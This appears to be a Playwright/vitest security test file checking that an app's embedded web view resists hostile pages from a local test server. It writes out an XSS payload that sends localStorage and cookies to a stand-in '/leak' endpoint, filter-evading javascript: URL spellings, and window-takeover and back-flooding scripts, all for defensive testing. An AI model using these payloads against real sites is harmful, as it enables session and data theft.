// Pages of another site in the web view, as an attacker would write them: a
// server of this test on a second loopback port serves them. Whatever such a
// page reports or does, no script runs in the app's origin, nothing of the
// resident leaves the app, the app's own address stays, and the screens
// below the web page stay where they are.
import { createServer, type IncomingMessage, type Server, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { baseUrl, closeBrowser, openSignedIn, pushRoute, standin, stackOf, type AppPage } from '../harness';
import { openRoute, settle, webFrame } from '../stack';
import { demoAccount } from '../../standin/fixtures/demo';

const user = demoAccount().user;
/** What of the resident must never reach another site or a page's request. */
const SECRETS = [user.token, user.identityCard, user.name, encodeURIComponent(user.name)];

interface Hit {
  url: string;
  headers: Record<string, unknown>;
  body: string;
}
let server: Server;
let hostile = '';
const hits: Hit[] = [];

/** The attacker's script: marks the app's window and sends the app's storage home. */
const payload = () =>
  `(function(){try{top.__pwned=1;localStorage.setItem('pwned','1')}catch(e){}` +
  `new Image().src='${hostile}/leak?d='+encodeURIComponent(JSON.stringify(localStorage)+document.cookie)})()`;

/** Script addresses in the spellings a browser still runs or reads as script. */
const scriptAddresses = () => {
  const p = payload();
  return ['javascript:' + p, 'JavaScript:' + p, ' javascript:' + p, '\tjava\nscript:' + p, 'JAVASCRIPT:' + encodeURIComponent(p)];
};
const SPELLINGS = [0, 1, 2, 3, 4];

function pageHtml(title: string, body: string, script: string): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>${title}</title></head><body><h1>${title}</h1>${body}<script>
var APP=${JSON.stringify(baseUrl())};function post(m){m.__webview=1;parent.postMessage(m,'*');}
${script}</script></body></html>`;
}

const onward = () => `<p><a id="onward" href="${baseUrl()}/pages/landing?title=${encodeURIComponent('落地页')}">继续</a></p>`;

function pageFor(path: string, query: URLSearchParams): { html: string; headers?: Record<string, string> } | null {
  const report = (urls: string[]) => `${JSON.stringify(urls)}.forEach(function(u){post({type:'nav',url:u,title:'x'});});`;
  switch (path) {
    case '/opaque':
      // The page gives itself an opaque origin ("null") and reports a script address as where it is.
      return {
        html: pageHtml('无来源页', onward(), report([scriptAddresses()[Number(query.get('s'))]]) + `post({type:'message',data:'opencarme'});`),
        headers: { 'content-security-policy': 'sandbox allow-scripts allow-forms' },
      };
    case '/spell':
      // A page of an ordinary origin that reports script addresses, a data address and the app's own address as its own.
      return {
        html: pageHtml('拼写页', onward(), report([...scriptAddresses(), 'data:text/html,<script>' + payload() + '</script>', baseUrl() + '/', baseUrl() + '/pages/landing'])),
      };
    case '/top':
      // After a tap, the page tries to take the app's window and to open windows of its own.
      return {
        html: pageHtml(
          '跳转页',
          '<button id="take">点我</button>',
          `document.getElementById('take').onclick=function(){try{window.open('${hostile}/popup')}catch(e){}try{top.location.href='${hostile}/took-over'}catch(e){}};`,
        ),
      };
    case '/backs':
      // The page asks the app to go back, again and again, by every message it knows.
      return {
        html: pageHtml(
          '返回页',
          '<button id="again">再来</button><button id="history">历史</button>' + onward(),
          `function backs(){for(var i=0;i<10;i++){post({type:'back'});post({type:'nav',url:location.href,traversal:true});}}backs();` +
            `document.getElementById('again').onclick=backs;` +
            `document.getElementById('history').onclick=function(){history.back();setTimeout(function(){history.back()},300);setTimeout(function(){history.go(-2)},600);};`,
        ),
      };
    case '/onward':
      return { html: pageHtml('外链页', onward(), '') };
    default:
      return null;
  }
}

function serve(req: IncomingMessage, res: ServerResponse) {
  let body = '';
  req.on('data', (c) => (body += c));
  req.on('end', () => {
    hits.push({ url: req.url ?? '', headers: req.headers, body });
    const url = new URL(req.url ?? '/', 'http://x');
    const page = pageFor(url.pathname, url.searchParams);
    if (!page) {
      res.writeHead(404, { 'content-type': 'text/plain' }).end('not found');
      return;
    }
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', ...page.headers }).end(page.html);
  });
}

beforeAll(async () => {
  server = createServer(serve);
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  hostile = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
});
afterAll(async () => {
  await closeBrowser();
  await new Promise<void>((resolve) => server.close(() => resolve()));
});
beforeEach(async () => {
  hits.length = 0;
  await standin.reset();
});

/** Signs in, puts the settings screen below, and opens the hostile page as a web entry would. */
async function openHostile(path: string): Promise<{ app: AppPage; since: number }> {
  // Not checked for page errors: the hostile pages throw in their own frames.
  const app = await openSignedIn({ screen: 'home-menu-jsyw' });
  const { page } = app;
  await page.getByTestId('core-busy').waitFor({ state: 'detached' });
  await openRoute(page, 'Setting');
  const since = (await standin.log()).length;
  await pushRoute(page, 'WebViewDetail', { title: '服务', url: hostile + path });
  await page.getByTestId('screen-WebViewDetail').waitFor();
  await settle(page);
  await expect.poll(() => hits.some((h) => h.url === path)).toBe(true);
  return { app, since };
}

const frameTitle = async (page: Page) =>
  (await webFrame(page))
    .locator('h1, h3')
    .first()
    .textContent({ timeout: 5000 })
    .catch(() => null);

/** After an attack: nothing ran in the app's origin, nothing left the app, the address and the screens below stayed. */
async function expectUnharmed(app: AppPage, since: number, below = ['Main', 'Setting']) {
  const { page } = app;
  expect(page.url()).toBe(baseUrl() + '/');
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned ?? null)).toBeNull();
  expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
  expect(hits.filter((h) => /^\/(leak|took-over|popup)/.test(h.url))).toEqual([]);
  const seen = JSON.stringify(hits) + JSON.stringify((await standin.log()).slice(since).filter((r) => r.server === 'page'));
  for (const secret of SECRETS) expect(seen).not.toContain(secret);
  expect(app.context.pages()).toHaveLength(1);
  expect((await stackOf(page)).slice(0, below.length)).toEqual(below);
}

/** Every back the resident has: the bar's back item, the browser's Back, Escape. */
async function everyBack(page: Page) {
  await page.getByTestId('screen-WebViewDetail').getByTestId('nav-back').click();
  await page.waitForTimeout(400);
  if ((await stackOf(page)).includes('WebViewDetail')) await page.evaluate(() => history.back());
  await page.waitForTimeout(400);
  if ((await stackOf(page)).includes('WebViewDetail')) await page.keyboard.press('Escape');
  await page.waitForTimeout(400);
}

describe('a page of another site in the web view', () => {
  it.each([...SPELLINGS.map((n) => `/opaque?s=${n}`), '/spell'])('%s reports script addresses; no back runs them, and the app is left as it was', async (path) => {
    const { app, since } = await openHostile(path);
    const { page } = app;
    await expect.poll(() => frameTitle(page)).not.toBeNull();
    // the page leads on to a page of the app's own origin, where a script address would run as the app
    await (await webFrame(page)).locator('#onward').click();
    await expect.poll(() => frameTitle(page)).toBe('落地页');
    await everyBack(page);
    await expectUnharmed(app, since);
    // the backs went to the page, then closed the web page, and only it
    await expect.poll(() => stackOf(page)).toEqual(['Main', 'Setting']);
    // the picture choice never opened for the page's request
    expect(await page.getByTestId('picture-choice').count()).toBe(0);
    await app.close();
  });

  it("cannot take the app's window or open one of its own after a tap", async () => {
    const { app, since } = await openHostile('/top');
    const { page } = app;
    await (await webFrame(page)).locator('#take').click();
    await page.waitForTimeout(1000);
    await expectUnharmed(app, since, ['Main', 'Setting', 'WebViewDetail']);
    expect(await frameTitle(page)).toBe('跳转页');
    await app.close();
  });

  it('its back messages step back inside its own history at most, and never close the screens below', async () => {
    const { app, since } = await openHostile('/backs');
    const { page } = app;
    await expect.poll(() => frameTitle(page)).toBe('返回页');
    await (await webFrame(page)).locator('#again').click();
    await page.waitForTimeout(800);
    await (await webFrame(page)).locator('#history').click();
    await page.waitForTimeout(1200);
    await expectUnharmed(app, since, ['Main', 'Setting', 'WebViewDetail']);
    // one step deeper, then the page goes back: to its own page, no further
    await (await webFrame(page)).locator('#onward').click();
    await expect.poll(() => frameTitle(page)).toBe('落地页');
    await page.getByTestId('screen-WebViewDetail').getByTestId('nav-back').click();
    await expect.poll(() => frameTitle(page)).toBe('返回页');
    await page.waitForTimeout(800);
    expect(await stackOf(page)).toEqual(['Main', 'Setting', 'WebViewDetail']);
    // the resident's own back still closes the web page, and only it
    await page.getByTestId('screen-WebViewDetail').getByTestId('nav-back').click();
    await expect.poll(() => stackOf(page)).toEqual(['Main', 'Setting']);
    await expectUnharmed(app, since);
    await app.close();
  });

  it("links onward to the app's own origin: the page is shown, back returns to the site, then closes the web page", async () => {
    const { app, since } = await openHostile('/onward');
    const { page } = app;
    await (await webFrame(page)).locator('#onward').click();
    await expect.poll(() => frameTitle(page)).toBe('落地页');
    await page.getByTestId('screen-WebViewDetail').getByTestId('nav-back').click();
    await expect.poll(() => frameTitle(page)).toBe('外链页');
    // a page that says nothing of itself counts as in once the view stops waiting for its word
    await page.waitForTimeout(1000);
    await page.keyboard.press('Escape');
    await expect.poll(() => stackOf(page)).toEqual(['Main', 'Setting']);
    await expectUnharmed(app, since);
    await app.close();
  });
});
